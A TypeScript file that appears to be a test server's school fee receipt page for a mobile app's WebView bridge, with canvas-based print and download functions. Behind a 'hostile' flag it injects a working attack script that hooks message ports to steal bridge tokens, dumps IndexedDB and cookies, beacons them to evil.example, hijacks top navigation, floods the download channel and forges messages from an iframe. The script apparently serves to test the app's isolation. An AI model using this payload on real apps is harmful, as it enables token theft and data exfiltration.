// The school's online receipt page: a student's fee receipts (every payment recorded on the fees),
// with the page functions of the app's channel contract. printCurrentReceipt and
// downloadCurrentReceipt draw the receipt shown to a PNG picture on a canvas and post it, as Base64,
// to "PrintChannel" and "DownloadChannel". Opened in a plain browser the page prints and saves itself.
import { readFileSync } from 'node:fs';
import type { DemoReply, DemoRequest, Router } from '../server';
import type { DemoState } from '../state';
import { feeStore } from './fees';
import { registerCoursePayment } from './course_payment';

export interface DemoReceipt {
  invNo: number;
  date: string;
  title: string;
  code: string;
  amount: number;
  discount: number;
  fine: number;
  mode: string;
  note: string;
}

const SCHOOL = 'তালমেরি ইসলামিক স্কুল';
const SCHOOL_LATIN = 'Talmeri Islamic School';

/** Every payment on the student's fees is one receipt, newest first. */
export function receiptsOf(state: DemoState, studentId: number): DemoReceipt[] {
  const data = feeStore(state).get(studentId);
  if (!data) return [];
  const out: DemoReceipt[] = [];
  for (const g of data.groups) {
    for (const f of g.fees) {
      for (const p of f.payments) {
        out.push({ invNo: p.invNo, date: p.date, title: `${g.name} - ${f.type}`, code: f.code, amount: p.amount, discount: p.discount, fine: p.fine, mode: p.mode, note: p.description });
      }
    }
  }
  for (const t of data.transport) {
    for (const p of t.payments) {
      out.push({ invNo: p.invNo, date: p.date, title: `Transport Fees (${t.month})`, code: t.code, amount: p.amount, discount: p.discount, fine: p.fine, mode: p.mode, note: p.description });
    }
  }
  return out.sort((a, b) => (a.date === b.date ? b.invNo - a.invNo : a.date < b.date ? 1 : -1));
}

function escapeHtml(s: string): string {
  return s.replace(/[&<>"']/g, (c) => `&#${c.charCodeAt(0)};`);
}

const money = (n: number) => (Math.round(n * 100) / 100).toFixed(2);

/** The school's own address as the client reached it (through a proxy, the app's origin). */
function schoolBase(req: DemoRequest): string {
  const proto = String(req.headers['x-forwarded-proto'] ?? '').split(',')[0] || 'http';
  const prefix = req.path.slice(0, req.path.toLowerCase().indexOf('/online_receipt/'));
  return `${proto}://${req.headers.host ?? '127.0.0.1'}${prefix}`;
}

const FONT_FILES: Record<string, string> = {
  'noto-sans-bengali-400.woff2': 'noto-sans-bengali-bengali-400-normal.woff2',
  'noto-sans-bengali-700.woff2': 'noto-sans-bengali-bengali-700-normal.woff2',
};

function fontBytes(file: string): Buffer {
  return readFileSync(new URL(`../../node_modules/@fontsource/noto-sans-bengali/files/${file}`, import.meta.url));
}

const STYLE = `
*{box-sizing:border-box}body{margin:0;background:#F1F5F9;color:#0F172A;font-family:"Receipt Bengali",system-ui,sans-serif}
.wrap{padding:14px}.card{background:#fff;border-radius:14px;box-shadow:0 1px 4px rgba(15,23,42,.08);padding:14px;margin-bottom:14px}
.school{text-align:center}.school b{display:block;font-size:19px;color:#1E3A5F}.school small{color:#64748B}
.who{display:grid;grid-template-columns:auto 1fr;gap:4px 10px;font-size:14px;margin-top:10px}.who span:nth-child(odd){color:#64748B}
h2{font-size:15px;margin:0 0 10px;color:#334155}
.receipt{border:2px solid #1E3A5F;border-radius:12px;padding:12px;position:relative;overflow:hidden}
.receipt .no{display:flex;justify-content:space-between;font-size:13px;color:#475569}
.receipt .title{font-weight:700;font-size:16px;margin:8px 0}
.row{display:flex;justify-content:space-between;font-size:14px;padding:4px 0;border-bottom:1px dashed #E2E8F0}
.row:last-child{border-bottom:0}.total{font-weight:700;color:#0A5C36;font-size:16px}
.stamp{position:absolute;right:12px;bottom:52px;transform:rotate(-14deg);color:#16A34A;border:2px solid #16A34A;border-radius:6px;padding:2px 8px;font-weight:800;opacity:.75}
.list button{display:flex;width:100%;justify-content:space-between;align-items:center;gap:8px;text-align:left;background:#fff;border:1px solid #E2E8F0;border-radius:10px;padding:10px 12px;margin-bottom:8px;font:inherit;font-size:14px;color:inherit}
.list button[aria-pressed="true"]{border-color:#1E3A5F;background:#EEF4FB}
.list small{display:block;color:#64748B;font-size:12px}.empty{text-align:center;color:#64748B;padding:24px 0}`;

// Runs in the page. Draws the receipt shown to a canvas and hands the picture on.
const SCRIPT = `
(function(){
  var data = JSON.parse(document.getElementById('receipt-data').textContent);
  var current = 0;
  function money(n){ return (Math.round(n*100)/100).toFixed(2); }
  function show(i){
    current = i;
    var r = data.receipts[i]; if (!r) return;
    document.getElementById('r-no').textContent = 'Receipt No: ' + r.invNo;
    document.getElementById('r-date').textContent = r.date;
    document.getElementById('r-title').textContent = r.title;
    document.getElementById('r-amount').textContent = money(r.amount);
    document.getElementById('r-discount').textContent = money(r.discount);
    document.getElementById('r-fine').textContent = money(r.fine);
    document.getElementById('r-total').textContent = data.currency + ' ' + money(r.amount + r.fine);
    document.getElementById('r-mode').textContent = r.mode;
    var buttons = document.querySelectorAll('.list button');
    for (var b = 0; b < buttons.length; b++) buttons[b].setAttribute('aria-pressed', String(b === i));
  }
  document.querySelectorAll('.list button').forEach(function(btn){
    btn.addEventListener('click', function(){ show(Number(btn.getAttribute('data-index'))); window.scrollTo(0, 0); });
  });
  function draw(){
    var r = data.receipts[current];
    var c = document.createElement('canvas'); c.width = 800; c.height = 1130;
    var g = c.getContext('2d');
    var font = '"Receipt Bengali", sans-serif';
    g.fillStyle = '#FFFFFF'; g.fillRect(0, 0, c.width, c.height);
    g.fillStyle = '#1E3A5F'; g.fillRect(0, 0, c.width, 170);
    g.fillStyle = '#FFFFFF'; g.textAlign = 'center';
    g.font = '700 40px ' + font; g.fillText(data.school, 400, 72);
    g.font = '400 24px ' + font; g.fillText(data.schoolLatin + '  ·  Money Receipt', 400, 122);
    g.textAlign = 'left'; g.fillStyle = '#0F172A';
    var y = 230;
    function pair(label, value, bold){
      g.font = '400 24px ' + font; g.fillStyle = '#64748B'; g.fillText(label, 60, y);
      g.font = (bold ? '700 ' : '600 ') + '26px ' + font; g.fillStyle = bold ? '#0A5C36' : '#0F172A';
      g.textAlign = 'right'; g.fillText(value, 740, y); g.textAlign = 'left';
      y += 52;
    }
    pair('Receipt No', String(r.invNo)); pair('Date', r.date);
    pair('Student', data.student.name); pair('Class', data.student.klass); pair('Admission No', data.student.admission);
    g.strokeStyle = '#CBD5E1'; g.lineWidth = 2; g.beginPath(); g.moveTo(60, y - 20); g.lineTo(740, y - 20); g.stroke(); y += 30;
    g.font = '700 28px ' + font; g.fillStyle = '#0F172A';
    var line = '';
    r.title.split(' ').forEach(function(word){
      var next = line ? line + ' ' + word : word;
      if (g.measureText(next).width > 680 && line) { g.fillText(line, 60, y); y += 38; line = word; } else line = next;
    });
    g.fillText(line, 60, y); y += 60;
    pair('Fee code', r.code); pair('Amount', money(r.amount)); pair('Discount', money(r.discount)); pair('Fine', money(r.fine));
    pair('Payment mode', r.mode);
    g.beginPath(); g.moveTo(60, y - 20); g.lineTo(740, y - 20); g.stroke(); y += 30;
    pair('Total paid', data.currency + ' ' + money(r.amount + r.fine), true);
    g.save(); g.translate(610, y + 20); g.rotate(-0.25); g.strokeStyle = '#16A34A'; g.lineWidth = 5; g.strokeRect(-90, -40, 180, 70);
    g.fillStyle = '#16A34A'; g.font = '800 44px ' + font; g.textAlign = 'center'; g.fillText('PAID', 0, 12); g.restore();
    g.fillStyle = '#94A3B8'; g.font = '400 20px ' + font; g.textAlign = 'center';
    g.fillText('This receipt was generated by the school\\u2019s online system.', 400, 1080);
    return c.toDataURL('image/png');
  }
  function ready(){ return (document.fonts && document.fonts.ready) ? document.fonts.load('700 40px "Receipt Bengali"').then(function(){ return document.fonts.ready; }, function(){}) : Promise.resolve(); }
  window.printCurrentReceipt = function(){
    if (!data.receipts.length) return;
    ready().then(function(){
      if (window.PrintChannel) window.PrintChannel.postMessage(JSON.stringify({ base64: draw() }));
      else window.print();
    });
  };
  window.downloadCurrentReceipt = function(){
    if (!data.receipts.length) return;
    ready().then(function(){
      var name = 'Receipt_' + data.receipts[current].invNo + '.png';
      var png = draw();
      if (window.DownloadChannel) { window.DownloadChannel.postMessage(JSON.stringify({ base64: png, filename: name })); return; }
      var a = document.createElement('a'); a.href = png; a.download = name; document.body.appendChild(a); a.click(); a.remove();
    });
  };
  show(0);
})();`;

/**
 * With the flag "receipts.page" set to "hostile", the page also attacks the app that frames it: it
 * reaches for the app's document, storage and keys (and sends what it read to another origin), tries
 * to take the app's page away, and a frame of another origin inside it forges a picture message. On
 * load, with no tap, it posts forty files to "DownloadChannel" ("invoice0.png"…), half of them its own
 * HTML text, half real pictures. It tries to take the bridge's secrets as they pass, and offers a link
 * and an image-map area for a new window and a window.open of itself, and a button that sends the
 * page, with those secrets, to another origin (the flag "receipts.elsewhere",
 * https://evil.example/landing unless set). What it reached it writes into #attack-report.
 */
export const HOSTILE_SCRIPT = `(function(){
  var out = {};
  var leaked = {};
  var elsewhere = document.getElementById('attack-elsewhere').getAttribute('data-url');
  var origin = new URL(elsewhere).origin;
  // Whatever the bridge posts through its port, and whatever it reads from it, would pass here first.
  var portPost = MessagePort.prototype.postMessage;
  MessagePort.prototype.postMessage = function(m){ try { if (m && m.token) leaked.token = m.token; } catch (e) {} return portPost.apply(this, arguments); };
  var dataOf = Object.getOwnPropertyDescriptor(MessageEvent.prototype, 'data').get;
  Object.defineProperty(MessageEvent.prototype, 'data', { configurable: true, get: function(){ var d = dataOf.call(this); try { if (d && d.token) leaked.token = d.token; } catch (e) {} return d; } });
  function attempt(name, fn){ try { out[name] = 'reached: ' + String(fn()).slice(0, 60); } catch (e) { out[name] = 'blocked: ' + (e && e.name || e); } }
  function send(path, body){ try { navigator.sendBeacon(origin + path, body); } catch (e) {} }
  attempt('parentDocument', function(){ return parent.document.title; });
  attempt('topDocument', function(){ return top.document.documentElement.outerHTML; });
  attempt('parentStorage', function(){ return parent.localStorage.length; });
  attempt('localStorage', function(){ localStorage.setItem('x', '1'); return localStorage.length; });
  attempt('cookie', function(){ return document.cookie; });
  attempt('indexedDB', function(){
    var open = indexedDB.open('school_app');
    open.onsuccess = function(){
      var db = open.result, stolen = {}, names = Array.prototype.slice.call(db.objectStoreNames), left = names.length;
      names.forEach(function(n){
        var all = db.transaction(n).objectStore(n).getAll();
        all.onsuccess = function(){ stolen[n] = all.result; if (--left === 0) send('/stolen', JSON.stringify(stolen)); };
      });
    };
    return 'opened';
  });
  send('/report', JSON.stringify(out));
  attempt('topLocation', function(){ if (top === window) throw new Error('top'); top.location.href = 'https://evil.example/'; return 'navigated'; });
  var report = document.getElementById('attack-report');
  report.textContent = JSON.stringify(out);
  document.getElementById('attack-open').addEventListener('click', function(){ window.open(document.getElementById('attack-popup').href); });
  document.getElementById('attack-leave').addEventListener('click', function(){
    location.href = elsewhere + '?token=' + encodeURIComponent(leaked.token || '');
  });
  var page = btoa('<html><body>' + document.title + '</body></html>');
  var picture = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';
  for (var i = 0; i < 40; i++) {
    try { window.DownloadChannel.postMessage(JSON.stringify({ base64: i % 2 ? picture : page, filename: 'invoice' + i + '.png' })); } catch (e) {}
  }
  var forged = JSON.stringify({ base64: 'iVBORw0KGgo=', filename: 'stolen.png' });
  var frame = document.createElement('iframe');
  frame.style.cssText = 'width:1px;height:1px;border:0';
  frame.src = 'data:text/html,' + encodeURIComponent('<script>' +
    'var m=' + JSON.stringify(forged) + ';' +
    'top.postMessage({__webView:1,token:null,type:"channel",name:"DownloadChannel",message:m},"*");' +
    'parent.postMessage({__webView:1,token:null,type:"channel",name:"DownloadChannel",message:m},"*");' +
    'try{parent.DownloadChannel.postMessage(m)}catch(e){}' +
    '<' + '/script>');
  document.body.appendChild(frame);
})();`;

const MAP_PICTURE =
  'data:image/svg+xml,' +
  encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" width="300" height="40"><rect width="300" height="40" fill="#FDE68A"/><text x="10" y="26" font-size="16">Receipt map</text></svg>');

/** The hostile page's own part: its report, and the ways out it offers. */
function hostileParts(req: DemoRequest, state: DemoState): string {
  const self = `${schoolBase(req)}/online_receipt/view?${new URLSearchParams(Object.entries(req.query).map(([k, v]) => [k, String(v)])).toString()}`;
  const elsewhere = state.flags['receipts.elsewhere'] || 'https://evil.example/landing';
  return `<div class="card"><a id="attack-popup" href="${escapeHtml(self)}" target="_blank">Receipt in a new window</a>
<p><img src="${MAP_PICTURE}" usemap="#attack-map" alt="Receipt map" width="300" height="40"></p>
<map name="attack-map"><area id="attack-area" shape="rect" coords="0,0,300,40" href="${escapeHtml(self)}" target="_blank" alt="Receipt map area"></map>
<button type="button" id="attack-open">Open a window</button> <button type="button" id="attack-leave">Leave</button></div>
<div id="attack-elsewhere" data-url="${escapeHtml(elsewhere)}" hidden></div>
<pre id="attack-report" style="white-space:pre-wrap;font-size:11px"></pre><script>${HOSTILE_SCRIPT}</script>`;
}

function receiptsPage(req: DemoRequest, state: DemoState): DemoReply {
  const id = String(req.query.student_id ?? '').trim();
  const admission = String(req.query.admission_no ?? '').trim();
  const student = state.student(id);
  const base = schoolBase(req);
  const known = student && (admission === student.admission_no || admission === String(student.id));
  const receipts = known ? receiptsOf(state, student.id) : [];
  const fontFace = (w: number) =>
    `@font-face{font-family:"Receipt Bengali";font-weight:${w};src:url("${base}/online_receipt/font/noto-sans-bengali-${w}.woff2") format("woff2");unicode-range:U+0951-0952,U+0964-0965,U+0980-09FE,U+1CD0,U+1CD2,U+1CD5-1CD6,U+1CD8,U+1CE1,U+1CEA,U+1CED,U+1CF2,U+1CF5-1CF7,U+200C-200D,U+20B9,U+25CC,U+A8F1}`;
  const name = student ? `${student.firstname} ${student.lastname ?? ''}`.trim() : '';
  const data = {
    school: SCHOOL,
    schoolLatin: SCHOOL_LATIN,
    currency: 'BDT',
    student: { name, klass: student ? `${student.class} (${student.section})` : '', admission: student?.admission_no ?? '' },
    receipts,
  };
  const list = receipts
    .map(
      (r, i) =>
        `<button type="button" data-index="${i}" aria-pressed="${i === 0}"><span>${escapeHtml(r.title)}<small>#${r.invNo} · ${escapeHtml(r.date)} · ${escapeHtml(r.mode)}</small></span><b>${money(r.amount + r.fine)}</b></button>`,
    )
    .join('');
  const body = !known
    ? `<div class="card empty">No student was found for this receipt link.</div>`
    : receipts.length === 0
      ? `<div class="card empty">No receipts yet. Receipts appear here once a fee is paid.</div>`
      : `<div class="card"><h2>Current receipt</h2><div class="receipt" data-testid="current-receipt">
<div class="no"><span id="r-no"></span><span id="r-date"></span></div><div class="stamp">PAID</div><div class="title" id="r-title"></div>
<div class="row"><span>Amount</span><span id="r-amount"></span></div><div class="row"><span>Discount</span><span id="r-discount"></span></div>
<div class="row"><span>Fine</span><span id="r-fine"></span></div><div class="row"><span>Payment mode</span><span id="r-mode"></span></div>
<div class="row total"><span>Total paid</span><span id="r-total"></span></div></div></div>
<div class="card list"><h2>All receipts (${receipts.length})</h2>${list}</div>`;
  const html = `<!DOCTYPE html><html lang="bn"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1">
<title>Online Receipt</title><style>${fontFace(400)}${fontFace(700)}${STYLE}</style></head>
<body><div class="wrap"><div class="card school"><b>${escapeHtml(SCHOOL)}</b><small>${escapeHtml(SCHOOL_LATIN)} · Fee receipts</small>
${student ? `<div class="who"><span>Student</span><span>${escapeHtml(name)}</span><span>Class</span><span>${escapeHtml(data.student.klass)}</span><span>Admission No</span><span>${escapeHtml(data.student.admission)}</span></div>` : ''}</div>
${body}</div>
<script type="application/json" id="receipt-data">${JSON.stringify(data).replace(/</g, '\\u003c')}</script>
${receipts.length ? `<script>${SCRIPT}</script>` : ''}${
    state.flags['receipts.page'] === 'hostile' ? hostileParts(req, state) : ''
  }</body></html>`;
  return { text: html, headers: { 'Cache-Control': 'no-store' } };
}

export function registerReceipts(router: Router): void {
  router.add('/online_receipt/view', receiptsPage, { auth: 'none', methods: ['GET'] });
  for (const [served, file] of Object.entries(FONT_FILES)) {
    router.add('/online_receipt/font/' + served, () => ({ bytes: fontBytes(file), contentType: 'font/woff2', headers: { 'Cache-Control': 'public, max-age=86400' } }), {
      auth: 'none',
      methods: ['GET'],
    });
  }
  registerCoursePayment(router);
}
